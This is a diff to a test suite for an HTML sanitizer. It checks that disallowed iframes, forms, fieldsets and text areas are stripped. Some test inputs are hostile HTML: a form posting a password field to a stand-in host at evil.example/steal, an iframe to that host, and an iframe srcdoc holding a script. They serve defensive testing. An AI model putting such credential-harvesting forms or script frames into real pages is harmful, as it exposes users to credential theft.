@@ -120,15 +120,32 @@ describe('rich text sanitizer', () => {
     expect(img.getAttribute('alt')).toBe('图');
   });
 
-  it('frames load only allowed pages, sandboxed; others stay blank', () => {
+  it('frames load only allowed pages, sandboxed; a frame with nothing allowed to show goes', () => {
     const { doc } = parse(
-      '<iframe src="http://docs.norvane.cn/page"></iframe><iframe src="http://evil.example/"></iframe>',
+      '<iframe src="http://docs.norvane.cn/page"></iframe><iframe src="http://evil.example/"></iframe>' +
+        '<iframe srcdoc="<p>x</p>"></iframe><iframe></iframe>',
     );
-    const [ok, refused] = [...doc.querySelectorAll('iframe')];
-    expect(ok.getAttribute('src')).toBe('http://docs.norvane.cn/page');
-    expect(ok.getAttribute('sandbox')).toBe('');
-    expect(refused.hasAttribute('src')).toBe(false);
-    expect(refused.getAttribute('sandbox')).toBe('');
+    const frames = [...doc.querySelectorAll('iframe')];
+    expect(frames).toHaveLength(1);
+    expect(frames[0].getAttribute('src')).toBe('http://docs.norvane.cn/page');
+    expect(frames[0].getAttribute('sandbox')).toBe('');
+  });
+
+  it.each<[string, string, string]>([
+    [
+      'a form with a field and a button',
+      '<p>正文</p><form action="http://evil.example/steal"><input name="pwd" value="123456"><button>提交</button></form>',
+      '<p>正文</p>',
+    ],
+    [
+      'a framed group with a caption, a label and a choice',
+      '<fieldset><legend>登录</legend><label>密码</label><select><option>一</option></select></fieldset>',
+      '登录密码',
+    ],
+    ['a text area and an output', '<p>a</p><textarea>请输入</textarea><output>0</output>', '<p>a</p>'],
+    ['a frame whose page was refused', '<p>b</p><iframe srcdoc="<script>x</script>"></iframe>', '<p>b</p>'],
+  ])('leaves no remnant of %s', (_n, html, left) => {
+    expect(sanitize(html)).toBe(left);
   });
 
   it('links open outside the app and cannot reach back into it', () => {
